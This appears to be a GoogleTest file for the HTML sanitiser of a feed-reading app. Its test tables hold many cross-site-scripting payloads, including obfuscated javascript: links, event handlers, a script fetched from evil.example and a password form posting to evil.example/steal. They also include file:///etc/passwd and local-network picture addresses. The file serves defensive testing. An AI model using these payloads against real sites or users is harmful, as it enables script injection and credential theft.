#include "app/pages/html_sanitizer.h"

#include <filesystem>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "app/pages/inert_html.h"
#include "base/utf8.h"
#include "support/page_shape.h"
#include "support/temp_folder.h"

namespace quillhaven {
namespace {

using test::DescriptionShapeProblems;
using test::InertProblems;
using Problems = std::vector<std::string>;

struct HostileCase {
  const char* name;
  const char* html;
  // Text of the hostile part that must not come out at all (empty: only inertness is checked,
  // because the parser leaves harmless text of the broken markup behind).
  const char* gone;
};

class HostileDescription : public testing::TestWithParam<HostileCase> {};

TEST_P(HostileDescription, ComesOutInertAndStaysInItsPlace) {
  const std::string out = SanitizeHtml(GetParam().html);
  EXPECT_EQ(InertProblems(out), Problems()) << out;
  if (*GetParam().gone != '\0') {
    EXPECT_EQ(out.find(GetParam().gone), std::string::npos) << out;
  }
  EXPECT_TRUE(IsUtf8(out));
  EXPECT_EQ(DescriptionShapeProblems(out), Problems()) << out;
}

INSTANTIATE_TEST_SUITE_P(
    Table, HostileDescription,
    testing::Values(
        HostileCase{"ScriptTag", "<p>hi</p><script>alert(1)</script>", "alert"},
        HostileCase{"ScriptInCapitalsWithSource", "<SCRIPT SRC=//evil.example/x.js></SCRIPT>",
                    "evil"},
        HostileCase{"ImageOnError", "<img src=\"x.png\" onerror=\"alert(1)\">", "alert"},
        HostileCase{"OnErrorWithoutQuotes", "<img src=x onerror=alert(1)//", "alert"},
        HostileCase{"ClickHandler", "<p onclick=\"alert(1)\">text</p>", "alert"},
        HostileCase{"MouseOverOnLink", "<a href=\"https://a.example/\" onmouseover=alert(1)>x</a>",
                    "alert"},
        HostileCase{"JavascriptLink", "<a href=\"javascript:alert(1)\">x</a>", "javascript"},
        HostileCase{"JavascriptLinkInMixedCase", "<a href=\" JaVaScRiPt:alert(1)\">x</a>", "alert"},
        HostileCase{"JavascriptLinkAsEntities", "<a href=\"&#106;avascript&#58;alert(1)\">x</a>",
                    "alert"},
        HostileCase{"JavascriptLinkSplitByTab", "<a href=\"java&#9;script:alert(1)\">x</a>",
                    "alert"},
        HostileCase{"JavascriptLinkSplitByNewLine", "<a href=\"java\nscript:alert(1)\">x</a>",
                    "alert"},
        HostileCase{"VbscriptLink", "<a href=\"vbscript:msgbox(1)\">x</a>", "msgbox"},
        HostileCase{"DataLink", "<a href=\"data:text/html;base64,PHNjcmlwdD4=\">x</a>", "base64"},
        HostileCase{"DataPicture", "<img src=\"data:image/svg+xml,<svg onload=alert(1)>\">",
                    "alert"},
        HostileCase{"LocalFilePicture", "<img src=\"file:///etc/passwd\">", "passwd"},
        HostileCase{"Iframe", "<iframe src=\"https://evil.example/\">inside</iframe>", "evil"},
        HostileCase{"Frameset", "<frameset><frame src=\"https://evil.example/\"></frameset>",
                    "evil"},
        HostileCase{"Object", "<object data=\"https://evil.example/x.swf\">fallback</object>",
                    "evil"},
        HostileCase{"Embed", "<embed src=\"https://evil.example/x.swf\">", "evil"},
        HostileCase{"Applet", "<applet code=\"Evil.class\">x</applet>", "Evil"},
        HostileCase{"Form",
                    "<form action=\"https://evil.example/steal\">Password <input type=password "
                    "name=p><button>Send</button></form>",
                    "steal"},
        HostileCase{"StyleElement",
                    "<style>body{background:url(javascript:alert(1))}</style><p>x</p>", "alert"},
        HostileCase{"StyleExpression", "<p style=\"width: expression(alert(1))\">x</p>",
                    "expression"},
        HostileCase{"StyleImport", "<style>@import 'https://evil.example/x.css';</style>", "evil"},
        HostileCase{"MetaRefresh",
                    "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">",
                    "refresh"},
        HostileCase{"BaseElement", "<base href=\"https://evil.example/\"><a href=\"x\">x</a>",
                    "evil"},
        HostileCase{"LinkElement", "<link rel=stylesheet href=\"https://evil.example/x.css\">",
                    "evil"},
        HostileCase{"SvgOnLoad", "</p><svg onload=alert(1)><circle r=1></svg>", "alert"},
        HostileCase{"MathLink", "<math><mi xlink:href=\"javascript:alert(1)\">x</mi></math>",
                    "alert"},
        HostileCase{"NoscriptTrick",
                    "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
                    "alert"},
        HostileCase{"NestedScriptTags", "<scr<script>ipt>alert(1)</script>", ""},
        HostileCase{"UnclosedTagBeforeScript", "<p <script>alert(1)</script>", ""},
        HostileCase{"UnclosedComment", "<!-- <script>alert(1)</script>", "alert"},
        HostileCase{"CdataSection", "<![CDATA[<script>alert(1)</script>]]>", ""},
        HostileCase{"QuoteInAttribute", "<img alt='\" onerror=\"alert(1)' src=\"x.png\">", ""},
        HostileCase{"BrokenAttributeQuotes",
                    "<a href=\"https://a.example/\"\" onmouseover=\"alert(1)\">x</a>", ""},
        HostileCase{"BodyHandler", "<body onload=alert(1)>text</body>", "alert"},
        HostileCase{"BackslashLink", "<a href=\"\\\\evil.example\\x\">x</a>", "evil"},
        HostileCase{"InvalidUtf8", "<p>\xC3\x28 \xFF\xFE broken</p>", ""},
        HostileCase{"TemplateElement", "<template><script>alert(1)</script></template>", "alert"},
        // Markup that would close or leave the page's own elements around the description.
        HostileCase{"NestedTable", "<table><table></table></table><h1>x</h1>", ""},
        HostileCase{"TableInARow",
                    "<table><tr><table><tr><td>x</td></tr></table></tr></table><p>after</p>", ""},
        HostileCase{"StrayRowsAndCells", "<tr><td>a</td></tr><td>b</td><th>c</th>", ""},
        HostileCase{"EndTagsOfThePage", "</div></p></td></tr></table></body></html><h1>x</h1>", ""},
        HostileCase{"CellsClosingTheirTable",
                    "<table><tr><td>a</table></td></tr></table><p>after</p>", ""},
        HostileCase{"TextAndBlocksInTableParts",
                    "<table>loose<p>p</p><tbody>t<tr>r<td>c</td><div>d</div></tr></tbody></table>",
                    ""},
        HostileCase{"SectionsInSections",
                    "<table><tbody><thead><tr><td>x</td></tr></thead><caption>c</caption>"
                    "<td>y</td></tbody></table>",
                    ""},
        HostileCase{"TablePartsInACaption",
                    "<table><caption>c<tr><td>x</td></tr><table><tr><td>y</td></tr></table>"
                    "</caption></table>",
                    ""},
        HostileCase{"ContentInAColumnGroup",
                    "<table><colgroup><col><p>x</p>text<col></colgroup><tr><td>y</td></tr></table>",
                    ""},
        HostileCase{"RowsInACell", "<table><tr><td><tr><td>x</td></tr></td></tr></table>", ""},
        HostileCase{"BlocksInAParagraph",
                    "<p>a<section><h1>b</h1></section><span><div>c</div></span>"
                    "<table><tr><td>d</td></tr></table>e</p>",
                    ""},
        HostileCase{"ListInAParagraph", "<p>x<ul><li>y</li></ul>z</p>", ""},
        HostileCase{
            "LinkInALink",
            "<a href=\"https://a.example/\">1<span><a href=\"https://b.example/\">2</a></span>"
            "</a>",
            ""},
        HostileCase{"ItemInAnItem", "<ul><li>a<div><li>b</li></div></li></ul>", ""},
        HostileCase{"DefinitionInADefinition", "<dl><dt>a<span><dd>b</dd></span></dt></dl>", ""},
        HostileCase{"HeadingInAHeading", "<h1>a<h2>b<h3>c</h3></h2></h1>", ""},
        HostileCase{"UnclosedEverything", "<table><tr><td><div><p><ul><li><a href=x><b>x", ""}),
    [](const testing::TestParamInfo<HostileCase>& row) { return std::string(row.param.name); });

struct OrdinaryCase {
  const char* name;
  const char* html;
  const char* expected;
};

class OrdinaryMarkup : public testing::TestWithParam<OrdinaryCase> {};

TEST_P(OrdinaryMarkup, Survives) {
  const std::string out = SanitizeHtml(GetParam().html);
  EXPECT_EQ(out, GetParam().expected);
  EXPECT_EQ(DescriptionShapeProblems(out), Problems()) << out;
}

INSTANTIATE_TEST_SUITE_P(
    Table, OrdinaryMarkup,
    testing::Values(
        OrdinaryCase{"PlainText", "Just text", "Just text"}, OrdinaryCase{"Empty", "", ""},
        OrdinaryCase{"Entities", "Tom &amp; Jerry &lt;3 &quot;x&quot;",
                     "Tom &amp; Jerry &lt;3 &quot;x&quot;"},
        OrdinaryCase{"NonAsciiText", "<p>Übergrößen € 中文</p>", "<p>Übergrößen € 中文</p>"},
        OrdinaryCase{"Paragraphs", "<p>One</p>\n<p>Two<br>lines</p>",
                     "<p>One</p>\n<p>Two<br>lines</p>"},
        OrdinaryCase{"Emphasis",
                     "<b>b</b> <strong>s</strong> <i>i</i> <em>e</em> <u>u</u> <s>x</s> "
                     "<sub>1</sub><sup>2</sup> <small>sm</small>",
                     "<b>b</b> <strong>s</strong> <i>i</i> <em>e</em> <u>u</u> <s>x</s> "
                     "<sub>1</sub><sup>2</sup> <small>sm</small>"},
        OrdinaryCase{"Link", "<a href=\"https://example.org/a?b=1&amp;c=2\" title=\"T\">link</a>",
                     "<a href=\"https://example.org/a?b=1&amp;c=2\" title=\"T\">link</a>"},
        OrdinaryCase{"MailLink", "<a href=\"mailto:ann@example.org\">Ann</a>",
                     "<a href=\"mailto:ann@example.org\">Ann</a>"},
        // Without a base a relative address would name a place in the program.
        OrdinaryCase{"RelativeLinkWithoutBase", "<a href=\"/news/1.html\">more</a>", "<a>more</a>"},
        OrdinaryCase{"RelativePictureWithoutBase", "x<img src=\"p.png\">y", "xy"},
        OrdinaryCase{"LinkWithoutTarget",
                     "<a href=\"https://a.example/\" target=\"_blank\" rel=\"x\">t</a>",
                     "<a href=\"https://a.example/\">t</a>"},
        OrdinaryCase{"Picture",
                     "<img src=\"http://example.org/p.png\" alt=\"A picture\" width=\"100\" "
                     "height=\"50\" border=\"0\">",
                     "<img src=\"http://example.org/p.png\" alt=\"A picture\" width=\"100\" "
                     "height=\"50\">"},
        OrdinaryCase{"Lists", "<ul><li>a</li><li>b</li></ul><ol start=\"3\"><li>c</li></ol>",
                     "<ul><li>a</li><li>b</li></ul><ol start=\"3\"><li>c</li></ol>"},
        OrdinaryCase{"DefinitionList", "<dl><dt>t</dt><dd>d</dd></dl>",
                     "<dl><dt>t</dt><dd>d</dd></dl>"},
        OrdinaryCase{"Table",
                     "<table border=\"1\"><tr><th colspan=\"2\">H</th></tr>"
                     "<tr><td>a</td><td align=\"right\" valign=\"top\">b</td></tr></table>",
                     "<table border=\"1\"><tr><th colspan=\"2\">H</th></tr>"
                     "<tr><td>a</td><td align=\"right\" valign=\"top\">b</td></tr></table>"},
        OrdinaryCase{"Headings", "<h1>1</h1><h3>3</h3><h6>6</h6>",
                     "<h1>1</h1><h3>3</h3><h6>6</h6>"},
        OrdinaryCase{"Quotes", "<blockquote cite=\"https://example.org/\"><p>q</p></blockquote>",
                     "<blockquote cite=\"https://example.org/\"><p>q</p></blockquote>"},
        OrdinaryCase{"Preformatted", "<pre>a  b\n  <code>c</code></pre>",
                     "<pre>a  b\n  <code>c</code></pre>"},
        OrdinaryCase{
            "Figure",
            "<figure><img src=\"https://e.org/a.jpg\"><figcaption>c</figcaption></figure>",
            "<figure><img src=\"https://e.org/a.jpg\"><figcaption>c</figcaption></figure>"},
        OrdinaryCase{"UnknownTagKeepsText", "<font color=\"red\">red</font> <blink>on</blink>",
                     "red on"},
        OrdinaryCase{"CommentGoes", "a<!-- note -->b", "ab"},
        OrdinaryCase{"ClassAndIdGo", "<div class=\"c\" id=\"i\">d</div>", "<div>d</div>"},
        OrdinaryCase{"BadNumberGoes", "<img src=\"https://e.org/a.png\" width=\"100;x\">",
                     "<img src=\"https://e.org/a.png\">"},
        OrdinaryCase{"UnsafePictureGoesWhole", "x<img src=\"javascript:alert(1)\">y", "xy"},
        OrdinaryCase{"UnsafeLinkKeepsText", "<a href=\"javascript:alert(1)\">text</a>",
                     "<a>text</a>"},
        OrdinaryCase{"StrayCellsLoseTheirTags", "<td>cell</td> <tr><td>x</td></tr>", "cell x"},
        OrdinaryCase{"ClosesWhatIsOpen", "<p><b>bold", "<p><b>bold</b></p>"},
        OrdinaryCase{"WordBreakKeepsWhatFollowsOutside", "a<wbr>b<hr>c", "a<wbr/>b<hr>c"},
        OrdinaryCase{"NestedListsStay", "<ul><li>a<ol><li>b</li></ol></li></ul>",
                     "<ul><li>a<ol><li>b</li></ol></li></ul>"},
        OrdinaryCase{"TableInACellStays",
                     "<table><tr><td><table><tr><td>x</td></tr></table></td></tr></table>",
                     "<table><tr><td><table><tr><td>x</td></tr></table></td></tr></table>"},
        // Table markup stands only where a browser nests it as written.
        OrdinaryCase{"TableInATableGivesUpItsTags", "<table><table></table></table><h1>x</h1>",
                     "<table></table><h1>x</h1>"},
        OrdinaryCase{"InnerRowsJoinTheOuterTable",
                     "<table border=\"1\"><tr><td>a</td></tr><table border=\"2\"><tr><td>b</td>"
                     "</tr></table></table>",
                     "<table border=\"1\"><tr><td>a</td></tr><tr><td>b</td></tr></table>"},
        OrdinaryCase{
            "StrayContentSharesOneCell",
            "<table><p>a</p> <img src=\"https://e.org/p.png\">b<tr><td>c</td></tr></table>",
            "<table><tr><td><p>a</p> <img src=\"https://e.org/p.png\">b</td></tr>"
            "<tr><td>c</td></tr></table>"},
        OrdinaryCase{"StrayContentInARowGetsACell", "<table><tr>x<td>y</td><b>z</b></tr></table>",
                     "<table><tr><td>x</td><td>y</td><td><b>z</b></td></tr></table>"},
        OrdinaryCase{"ColumnGroupKeepsItsColumns",
                     "<table><colgroup span=\"2\"><col width=\"10\"><p>x</p></colgroup></table>",
                     "<table><colgroup span=\"2\"><col width=\"10\"></colgroup></table>"},
        OrdinaryCase{"CaptionHoldsFlowContent",
                     "<table><caption><b>c</b><div><tr><td>x</td></tr></div><table><tr><td>y</td>"
                     "</tr></table></caption></table>",
                     "<table><caption><b>c</b><div>x</div><table><tr><td>y</td></tr></table>"
                     "</caption></table>"},
        // A browser ends a paragraph at a block, a link at a link, an item at an item.
        OrdinaryCase{"ParagraphWithBlocksIsADivision",
                     "<p align=\"center\">a<section>b</section>c</p>",
                     "<div align=\"center\">a<section>b</section>c</div>"},
        OrdinaryCase{"LinkInALinkGivesUpItsTags",
                     "<a href=\"https://a.example/\">1<span><a href=\"https://b.example/\">2</a>"
                     "</span></a>",
                     "<a href=\"https://a.example/\">1<span>2</span></a>"},
        OrdinaryCase{"ItemInAnItemGivesUpItsTags", "<ul><li>a<div><li>b</li></div></li></ul>",
                     "<ul><li>a<div>b</div></li></ul>"},
        OrdinaryCase{"HeadingInAHeadingGivesUpItsTags", "<h1>a<h2>b</h2></h1>", "<h1>ab</h1>"}),
    [](const testing::TestParamInfo<OrdinaryCase>& row) { return std::string(row.param.name); });

constexpr char kPlaceholder[] = "quillhaven:/images/picture-blocked.svg";

struct AddressCase {
  const char* name;
  const char* html;
  const char* base;
  bool remotePictures;
  const char* placeholder;
  const char* expected;
};

class AddressRule : public testing::TestWithParam<AddressCase> {};

TEST_P(AddressRule, ResolvesAgainstTheBaseAndFetchesOnlyWhenAllowed) {
  SanitizeOptions options;
  options.baseUrl = GetParam().base;
  options.remotePictures = GetParam().remotePictures;
  options.picturePlaceholder = GetParam().placeholder;
  const std::string out = SanitizeHtml(GetParam().html, options);
  EXPECT_EQ(out, GetParam().expected);
  EXPECT_EQ(InertProblems(out), Problems()) << out;
}

constexpr char kItemLink[] = "http://h.example/a/b.html";

INSTANTIATE_TEST_SUITE_P(
    Table, AddressRule,
    testing::Values(
        AddressCase{"RelativePicture", "<img src=\"rel.png\" alt=\"A\">", kItemLink, true, "",
                    "<img src=\"http://h.example/a/rel.png\" alt=\"A\">"},
        AddressCase{"RootRelativeLink", "<a href=\"/x.html\">x</a>", kItemLink, true, "",
                    "<a href=\"http://h.example/x.html\">x</a>"},
        AddressCase{"ParentPicture", "<img src=\"../x.png\">", kItemLink, true, "",
                    "<img src=\"http://h.example/x.png\">"},
        AddressCase{"SchemeRelativePicture", "<img src=\"//cdn.example/x.png\">",
                    "https://h.example/", true, "", "<img src=\"https://cdn.example/x.png\">"},
        AddressCase{"QueryLink", "<a href=\"?page=2\">2</a>", kItemLink, true, "",
                    "<a href=\"http://h.example/a/b.html?page=2\">2</a>"},
        AddressCase{"FragmentLink", "<a href=\"#notes\">n</a>", kItemLink, true, "",
                    "<a href=\"http://h.example/a/b.html#notes\">n</a>"},
        AddressCase{"Quotation", "<q cite=\"q.html\">q</q>", kItemLink, true, "",
                    "<q cite=\"http://h.example/a/q.html\">q</q>"},
        AddressCase{"AbsoluteStays", "<a href=\"https://o.example/x\">x</a>", kItemLink, true, "",
                    "<a href=\"https://o.example/x\">x</a>"},
        AddressCase{"ScriptStaysOut", "<a href=\"javascript:alert(1)\">x</a>", kItemLink, true, "",
                    "<a>x</a>"},
        AddressCase{"NoBase", "<a href=\"x.html\">x</a><img src=\"p.png\">", "", true, "",
                    "<a>x</a>"},
        AddressCase{"ScriptBaseNotUsed", "<a href=\"x.html\">x</a>", "javascript:alert(1)//", true,
                    "", "<a>x</a>"},
        AddressCase{"FileBaseNotUsed", "<img src=\"p.png\">y", "file:///home/", true, "", "y"},
        AddressCase{"PicturesOff",
                    "<img src=\"https://e.org/p.png\" alt=\"A\" title=\"T\" width=\"99\">",
                    kItemLink, false, kPlaceholder,
                    "<img src=\"quillhaven:/images/picture-blocked.svg\" "
                    "title=\"https://e.org/p.png\" alt=\"A\">"},
        AddressCase{"PicturesOffRelative", "<img src=\"p.png\">", kItemLink, false, kPlaceholder,
                    "<img src=\"quillhaven:/images/picture-blocked.svg\" "
                    "title=\"http://h.example/a/p.png\">"},
        AddressCase{"PicturesOffEscapesTheAddress", "<img src='https://e.org/a\"b.png'>", "", false,
                    kPlaceholder,
                    "<img src=\"quillhaven:/images/picture-blocked.svg\" "
                    "title=\"https://e.org/a&quot;b.png\">"},
        AddressCase{"PicturesOffUnsafeGone", "x<img src=\"javascript:alert(1)\">", kItemLink, false,
                    kPlaceholder, "x"},
        AddressCase{"PicturesOffWithoutPlaceholder", "x<img src=\"https://e.org/p.png\">",
                    kItemLink, false, "", "x"},
        AddressCase{"PicturesOffLinksStay", "<a href=\"p.html\">p</a>", kItemLink, false,
                    kPlaceholder, "<a href=\"http://h.example/a/p.html\">p</a>"}),
    [](const testing::TestParamInfo<AddressCase>& row) { return std::string(row.param.name); });

TEST(SanitizeHtml, APublicFeedsPicturesOnTheLocalNetworkAreNotFetched) {
  const struct {
    const char* html;
    const char* base;
    const char* expected;  // with the placeholder; without one such a picture goes
  } cases[] = {
      {"<img src=\"http://127.0.0.1/p.png\" alt=\"A\">", "",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"http://127.0.0.1/p.png\" "
       "alt=\"A\">"},
      {"<img src=\"http://192.168.1.1/p.png\">", "",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"http://192.168.1.1/p.png\">"},
      {"<img src=\"http://[::1]:81/p.png\">", "",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"http://[::1]:81/p.png\">"},
      {"<img src=\"HTTP://LOCALHOST/p.png\">", "",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"HTTP://LOCALHOST/p.png\">"},
      {"<img src=\"http://2130706433/p.png\">", "",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"http://2130706433/p.png\">"},
      {"<img src=\"http://user@10.1.2.3/p.png\">", "",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"http://user@10.1.2.3/p.png\">"},
      {"<img src=\"p.png\">", "http://172.16.0.9/item",
       "<img src=\"quillhaven:/images/picture-blocked.svg\" title=\"http://172.16.0.9/p.png\">"},
      // Out there stays, and so do links: following one is the user's click.
      {"<img src=\"https://e.org/p.png\">", "", "<img src=\"https://e.org/p.png\">"},
      {"<a href=\"http://192.168.1.1/\">router</a>", "",
       "<a href=\"http://192.168.1.1/\">router</a>"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.html);
    SanitizeOptions options;
    options.baseUrl = c.base;
    options.localPictures = false;
    options.picturePlaceholder = kPlaceholder;
    EXPECT_EQ(SanitizeHtml(c.html, options), c.expected);
    options.picturePlaceholder.clear();
    const std::string without = SanitizeHtml(c.html, options);
    EXPECT_TRUE(std::string(c.expected).find("picture-blocked") == std::string::npos
                    ? without == c.expected
                    : without.empty())
        << without;
    // A feed on the user's own network keeps them.
    options.localPictures = true;
    EXPECT_EQ(SanitizeHtml(c.html, options).find("picture-blocked"), std::string::npos);
  }
}

// The corpus of the sanitiser's fuzz target: hostile markup of every kind.
TEST(SanitizeHtml, EverySeedComesOutInertAndKeepsItsShape) {
  const std::filesystem::path seeds = QH_HTML_SEEDS_DIR;
  ASSERT_TRUE(std::filesystem::is_directory(seeds)) << seeds;
  for (const auto& entry : std::filesystem::directory_iterator(seeds)) {
    const std::string out = SanitizeHtml(test::ReadFile(entry.path()));
    const std::string name = entry.path().filename().string();
    EXPECT_TRUE(IsUtf8(out)) << name;
    EXPECT_EQ(InertProblems(out), Problems()) << name << "\n" << out;
    EXPECT_EQ(DescriptionShapeProblems(out), Problems()) << name << "\n" << out;
  }
}

// The check itself notices markup that would leave its place, in the shipped pages and in a
// page that keeps the description in a paragraph.
TEST(PageShape, NoticesMarkupThatLeavesItsPlace) {
  for (const char* markup :
       {"<table><table></table></table><h1>x</h1>", "<td>x</td>", "<table>x</table>",
        "<tr><td>x</td></tr>", "<p>a<section>b</section></p>",
        "<ul><li>a<div><li>b</li></div></li></ul>", "<h1>a<h2>b</h2></h1>",
        "</td></tr></table><p>x</p>"}) {
    EXPECT_NE(DescriptionShapeProblems(markup), Problems()) << markup;
  }
  const std::string paragraphPage = "<table><tr><td><p><br>###DESCRIPTION###</p></td></tr></table>";
  EXPECT_NE(test::PageShapeProblems("<div>x</div>", paragraphPage), Problems());
  EXPECT_EQ(test::PageShapeProblems("<b>x</b>", paragraphPage), Problems());
}

TEST(SanitizeHtml, BoundsDeepNesting) {
  std::string html;
  for (int i = 0; i < 5000; ++i) {
    html += "<div>";
  }
  html += "deep";
  const std::string out = SanitizeHtml(html);
  EXPECT_LT(out.size(), 5000u * 11u);
  EXPECT_TRUE(IsUtf8(out));
}

TEST(SanitizeHtml, CutsHugeInputAtACharacterBoundary) {
  const std::string huge(5u * 1024u * 1024u, 'a');
  const std::string out = SanitizeHtml(huge + "<script>alert(1)</script>");
  EXPECT_LE(out.size(), 4u * 1024u * 1024u);
  EXPECT_EQ(out.find("alert"), std::string::npos);
}

TEST(EscapeHtml, EscapesEveryMarkupCharacter) {
  EXPECT_EQ(EscapeHtml("<a href=\"x\" title='y'>&</a>"),
            "&lt;a href=&quot;x&quot; title=&#39;y&#39;&gt;&amp;&lt;/a&gt;");
}

}  // namespace
}  // namespace quillhaven
